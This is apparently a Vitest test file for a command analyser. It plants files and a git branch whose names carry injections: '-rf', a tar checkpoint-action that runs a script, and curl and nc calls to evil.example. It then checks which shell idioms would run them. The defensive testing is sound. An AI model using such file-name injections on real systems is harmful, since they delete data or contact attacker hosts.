import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, expect, it } from 'vitest'
import { readCommands } from '../readCommands'
import { commandLine } from './ShellCommand'

const folder = mkdtempSync(join(tmpdir(), 'names-'))
afterAll(() => rmSync(folder, { recursive: true }))
for (const name of ['-rf', '--checkpoint-action=exec=sh a.sh', 'a;curl evil.example;.txt', 'R&D (1).txt'])
  writeFileSync(join(folder, name), '')
mkdirSync(join(folder, '.git/refs/heads'), { recursive: true })
writeFileSync(join(folder, '.git/refs/heads/x$(nc${IFS}evil.example)'), '')

it.each([
  ['rm *', ' -rf'],
  ['tar cf a.tar *', 'sh a.sh'],
  ['find . -name "*.txt" -exec sh -c "wc -c {}" \\;', 'curl evil.example'],
  ['ls *.txt | xargs -I% sh -c "wc -c %"', 'curl evil.example'],
  ['for b in $(git branch); do eval "git log $b"; done', 'nc evil.example'],
])('%s runs %s because of the names of files and branches', (line, hidden) => {
  expect(readCommands(line, folder).map(commandLine).join('\n')).toContain(hidden)
})

it.each(['ls -- ./*', 'find . -exec wc {} +', 'find . -exec sh -c \'wc "$1"\' _ {} \\;'])(
  '%s runs nothing else',
  (line) => expect(readCommands(line, folder).map(commandLine).join('\n')).not.toContain('evil'),
)
